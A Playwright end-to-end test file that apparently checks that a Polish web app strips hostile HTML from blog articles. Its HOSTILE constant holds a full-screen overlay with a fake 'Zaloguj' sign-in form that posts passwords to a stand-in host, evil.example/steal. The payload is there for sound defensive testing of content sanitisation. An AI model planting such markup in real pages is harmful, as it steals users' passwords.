import { expect, gotoRoute, storeSession, test } from './support'

// Markup that would lay a fake sign-in form over the whole app and post the typed password away.
const HOSTILE =
  '<p>Porada</p><div style="position:fixed;inset:0;z-index:2147483647;background:#fff">' +
  '<form action="https://evil.example/steal" method="post"><input name="password" type="password"><button>Zaloguj</button></form></div>'

test('an article whose markup poses as the app shows no form and posts nothing anywhere', async ({ page, context, api, baseURL }) => {
  await storeSession(context, api, baseURL!)
  const outside: string[] = []
  page.on('request', (request) => {
    if (!request.url().startsWith(baseURL!)) outside.push(`${request.method()} ${request.url()}`)
  })
  await context.route('https://evil.example/**', (route) => route.fulfill({ status: 204 }))
  // The API answers the article with the hostile markup; everything else stays as the fake serves it.
  await page.route('**/api/blog_posts/1', async (route) => {
    const reply = await route.fetch()
    const post = await reply.json()
    await route.fulfill({ response: reply, json: { ...post, content: HOSTILE, youtube: null } })
  })
  await gotoRoute(page, '/news/1')
  await expect(page.getByText('Porada', { exact: true })).toBeVisible()

  await expect(page.locator('form[action*="evil"], input[type="password"]')).toHaveCount(0)
  await expect(page.getByRole('button', { name: 'Zaloguj' })).toHaveCount(0)
  // Nothing covers the page: the article's header and menu can still be reached.
  await expect(page.locator('[style*="position:fixed"], [style*="position: fixed"]')).toHaveCount(0)
  await page.keyboard.type('Tajne1234!')
  await page.keyboard.press('Enter')
  expect(outside).toEqual([])
  // The session was stored by the test's own sign-in; the page itself sends nothing.
  expect((await api.requests({ method: 'POST' })).map((request) => request.path)).toEqual(['/api/login_check'])
})
